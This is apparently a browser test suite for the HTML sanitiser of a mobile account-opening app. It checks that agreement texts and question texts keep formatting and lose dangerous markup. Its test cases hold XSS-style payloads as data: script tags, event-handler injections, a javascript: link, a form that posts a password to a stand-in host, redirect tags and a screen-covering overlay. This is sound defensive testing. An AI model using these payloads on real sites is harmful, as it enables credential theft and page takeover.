// The markup the server sends as markup (agreement content, question texts), in Chromium: each class
// of element and attribute either kept as formatting or taken out, with the text it held kept; and
// where the sanitiser cannot run, the markup shown as text.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Browser, BrowserContext, Page } from 'playwright-core';
import { launch } from '../support/browser';
import { serve } from '../support/app';
import { ANDROID_UA } from '../support/shell';
import type { AppServer } from '../../server/appServer';
import { createOpeningServer, type OpeningRequest } from '../../server/opening/index';
import { standInScript } from '../../server/shell/index';
import { payloadProbe } from '../fixtures/badInput/harness';

const opening = createOpeningServer({ log: () => {} });
let browser: Browser;
let app: AppServer;
let context: BrowserContext;
let page: Page;
const errors: string[] = [];
const remote: string[] = [];

/** Each case: the markup, the selector that must (kept) or must not (out) match in the shown content, and a text that stays. */
interface MarkupCase {
  name: string;
  markup: string;
  kept?: string;
  out?: string;
  text?: string;
}

const KEPT: MarkupCase[] = [
  { name: 'bold, strong, italic, emphasis, underline, strike', markup: '<b>a</b><strong>b</strong><i>c</i><em>d</em><u>e</u><s>f</s>', kept: 'b + strong + i + em + u + s' },
  { name: 'sub, sup, small, span and line breaks', markup: 'H<sub>2</sub>O<sup>1</sup><small>s</small><span>t</span><br>', kept: 'sub + sup + small + span + br' },
  { name: 'paragraphs, divisions and headings', markup: '<p>p</p><div>d</div><h1>1</h1><h3>3</h3><h6>6</h6>', kept: 'p + div + h1 + h3 + h6' },
  { name: 'quotations, preformatted text and rules', markup: '<blockquote>q</blockquote><pre>x</pre><hr>', kept: 'blockquote + pre + hr' },
  { name: 'ordered, unordered and definition lists', markup: '<ol start="3"><li>a</li></ol><ul><li>b</li></ul><dl><dt>t</dt><dd>d</dd></dl>', kept: 'ol[start="3"] > li, ul > li, dl > dt + dd' },
  { name: 'tables with spanning cells', markup: '<table><caption>c</caption><thead><tr><th colspan="2">h</th></tr></thead><tbody><tr><td rowspan="2">1</td><td align="right">2</td></tr></tbody></table>', kept: 'table > caption + thead > tr > th[colspan="2"], tbody > tr > td[rowspan="2"] + td[align="right"]' },
];

const OUT: MarkupCase[] = [
  { name: 'an id that names a page of the app', markup: '<b id="account_riskAssessmentResult">标题</b>', out: '[id]', text: '标题' },
  { name: 'name attributes', markup: '<span name="user_id">名</span>', out: '[name]', text: '名' },
  { name: 'class attributes', markup: '<div class="ct_btn iLoading_overlay">类</div>', out: '[class]', text: '类' },
  { name: 'style attributes (a fixed full-screen cover)', markup: '<div style="position:fixed;inset:0;z-index:99999;background:#fff">盖</div>', out: '[style]', text: '盖' },
  { name: 'a style sheet', markup: '<style>body{display:none}</style>样', out: 'style', text: '样' },
  { name: 'a form posting elsewhere, with its controls', markup: '<form action="http://198.51.100.7/steal" method="post">密码<input name="pwd" type="password"><select><option>1</option></select><textarea>t</textarea><button>提交</button></form>', out: 'form, input, select, option, textarea, button', text: '密码' },
  { name: 'links', markup: '<a href="https://198.51.100.7/">链接</a><a href="javascript:window.__pwned=1">脚本</a>', out: 'a, [href]', text: '链接' },
  { name: 'remote pictures and their sources', markup: '<img src="http://198.51.100.7/p.png"><img srcset="http://198.51.100.7/p.png 2x"><picture><source srcset="http://198.51.100.7/q.png"></picture>图', out: 'img, picture, source, [src], [srcset]', text: '图' },
  { name: 'frames, objects and media', markup: '<iframe src="http://198.51.100.7/"></iframe><object data="http://198.51.100.7/o"></object><embed src="http://198.51.100.7/e"><video src="http://198.51.100.7/v"></video><audio src="http://198.51.100.7/a"></audio>媒', out: 'iframe, object, embed, video, audio', text: '媒' },
  { name: 'scripts and event handlers', markup: '<script>window.__pwned=1</script><b onclick="window.__pwned=2" onmouseover="window.__pwned=3">事</b><img src=x onerror="window.__pwned=4">', out: 'script, [onclick], [onmouseover], img', text: '事' },
  { name: 'SVG and MathML', markup: '<svg onload="window.__pwned=5"><image href="http://198.51.100.7/s.png"/></svg><math><mi>x</mi></math>式', out: 'svg, math, image', text: '式' },
  { name: 'document-level elements', markup: '<meta http-equiv="refresh" content="0;url=http://198.51.100.7/"><base href="http://198.51.100.7/"><link rel="stylesheet" href="http://198.51.100.7/c.css">文', out: 'meta, base, link', text: '文' },
  { name: 'data and aria attributes, old layout attributes with addresses', markup: '<table background="http://198.51.100.7/b.png"><tr><td data-x="1" aria-label="l">格</td></tr></table>', out: '[background], [data-x], [aria-label]', text: '格' },
];

beforeAll(async () => {
  browser = await launch();
  app = await serve({ routes: [opening.route], inject: () => standInScript() });
  context = await browser.newContext({ userAgent: ANDROID_UA });
  // nothing may be fetched from the documentation range the cases point at
  await context.route('http://198.51.100.7/**', (route) => {
    remote.push(route.request().url());
    return route.abort();
  });
  page = await context.newPage();
  page.on('pageerror', (e) => errors.push(e.message));
});
afterAll(async () => {
  await context?.close();
  await app?.close();
  await browser?.close();
});

const contentOf = (markupFor: (no: string) => string) => {
  opening.clearScripts();
  opening.reply('501559', (r: OpeningRequest) => ({ error_no: '0', error_info: '', results: [{ econtract_name: '协议', econtract_content: markupFor(r.fields.econtract_no) }] }));
};

async function show(p: Page, no: string): Promise<void> {
  await p.goto(`${app.origin}/m/open/index.html#!/account/showProtocol.html?protocol_id=${no}`);
  await expect.poll(() => p.locator('#account_showProtocol .contenttxt').evaluate((e) => e.childNodes.length), { timeout: 10000 }).toBeGreaterThan(0);
}

describe('agreement content held to formatting', () => {
  const all = [...KEPT, ...OUT];
  it.each(all.map((c, i) => ({ ...c, no: String(i) })))('$name', async (c) => {
    contentOf((no) => all[Number(no)]?.markup ?? '');
    await show(page, c.no);
    const content = page.locator('#account_showProtocol .contenttxt');
    if (c.kept) expect(await content.locator(`:scope ${c.kept.split(', ').join(', :scope ')}`).count()).toBeGreaterThan(0);
    if (c.out) expect(await content.evaluate((e, sel) => Array.from(e.querySelectorAll(sel)).map((x) => x.outerHTML), c.out)).toEqual([]);
    if (c.text) expect(await content.textContent()).toContain(c.text);
    await page.waitForTimeout(50);
    expect(await payloadProbe(page)).toEqual({ ran: null, elements: [] });
    expect(errors).toEqual([]);
    expect(remote).toEqual([]);
  });
});

describe('where the sanitiser cannot run', () => {
  it('the agreement markup is shown as its text', async () => {
    const p = await context.newPage();
    // a web view without the document parser the sanitiser needs
    await p.addInitScript(() => Object.defineProperty(DOMImplementation.prototype, 'createDocument', { value: undefined }));
    contentOf(() => '<b id="x">粗</b><img src=x onerror="window.__pwned=1">');
    await show(p, '1');
    const content = p.locator('#account_showProtocol .contenttxt');
    expect(await content.evaluate((e) => e.children.length)).toBe(0);
    expect(await content.textContent()).toBe('<b id="x">粗</b><img src=x onerror="window.__pwned=1">');
    expect(await payloadProbe(p)).toEqual({ ran: null, elements: [] });
    await p.close();
  });
});

describe('question texts', () => {
  it('a question text cannot take over the page switching or cover the controls', async () => {
    opening.clearScripts();
    const user = opening.createApplication('13900001234', { lastcomplete_step: 'idconfirm' });
    opening.reply('501539', {
      error_no: '0',
      error_info: '',
      results: [
        { sub_id: '1', que_id: '1', q_name: '<b id="account_riskAssessmentResult" class="ct_btn">问</b><div style="position:fixed;inset:0;z-index:99999"></div>', type: '0', orderline: '1', ans_id: '11', a_name: '是', mark: '1' },
      ],
    });
    const p = await context.newPage();
    await p.addInitScript((id) => sessionStorage.setItem('open|user_id', id), user.user_id);
    await p.goto(`${app.origin}/m/open/index.html#!/account/riskAssessment.html`);
    const name = p.locator('#account_riskAssessment .q_name');
    await expect.poll(() => name.textContent(), { timeout: 10000 }).toBe('问');
    expect(await name.evaluate((e) => e.innerHTML)).toBe('<b>问</b><div></div>');
    // the page's own answer is still what a tap reaches
    expect(await p.evaluate(() => document.elementFromPoint(innerWidth / 2, innerHeight / 2)?.closest('[style*="fixed"]') ?? null)).toBeNull();
    await p.close();
  });
});
